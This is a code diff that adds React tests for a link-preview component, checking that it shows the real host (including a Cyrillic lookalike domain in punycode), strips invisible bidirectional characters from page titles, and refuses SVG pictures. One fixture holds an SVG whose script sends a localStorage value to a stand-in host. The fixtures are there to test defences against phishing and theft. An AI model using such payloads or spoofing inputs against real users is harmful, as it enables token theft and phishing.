@@ -38,6 +38,31 @@ beforeEach(() => {
   setConfig(buildConfig({ VANDREL_BACKEND_URL: 'https://api.vandrel.es/' }));
 });
 
+describe('LinkPreview text', () => {
+  it.each([
+    ['the host a tap opens, beside the title the page gives itself', 'https://www.bank.es/a', 'www.bank.es'],
+    ['a Latin host in Unicode', 'https://xn--bcher-kva.de/a', 'bücher.de'],
+    ['a host in another script in its ASCII form', 'https://\u0430\u0440\u0440\u04cf\u0435.com/a', 'xn--80ak6aa92e.com'],
+  ])('shows %s', async (_case, url, host) => {
+    fakePlatform().trustStore.handler = () => textResponse('<title>Banco Santander</title>', 200, 'text/html');
+    await render(<LinkPreview url={url} onOpen={jest.fn()} />);
+    expect(await screen.findByText('Banco Santander')).toBeTruthy();
+    expect(screen.getByText(host)).toBeTruthy();
+  });
+
+  it('shows the title without invisible format characters', async () => {
+    fakePlatform().trustStore.handler = () =>
+      textResponse(
+        '<title>\u200fBanco\u200e \u061cSantander\u200b</title><meta name="description" content="\u202eOficial">',
+        200,
+        'text/html',
+      );
+    await render(<LinkPreview url="https://x.es/" onOpen={jest.fn()} />);
+    expect(await screen.findByText('Banco Santander')).toBeTruthy();
+    expect(screen.getByText('Oficial')).toBeTruthy();
+  });
+});
+
 describe('LinkPreview picture', () => {
   it('downloads an http:// picture over https itself and shows it from the bytes', async () => {
     serve('http://cdn.noticias.es/foto.jpg');
@@ -97,6 +122,15 @@ describe('LinkPreview picture', () => {
   it.each([
     ['an error status', { ...JPEG, status: 404 }],
     ['a page that is no picture', textResponse('<html></html>', 200, 'text/html')],
+    [
+      'an SVG, a document whose script would run in the app',
+      textResponse(
+        '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x.es/?"+localStorage.k)</script></svg>',
+        200,
+        'image/svg+xml',
+      ),
+    ],
+    ['a document labelled as a JPEG', textResponse('<svg xmlns="http://www.w3.org/2000/svg"/>', 200, 'image/jpeg')],
   ])('leaves the place out for %s', async (_case, reply) => {
     serve('https://cdn.noticias.es/foto.jpg', () => reply);
     await showPreview();
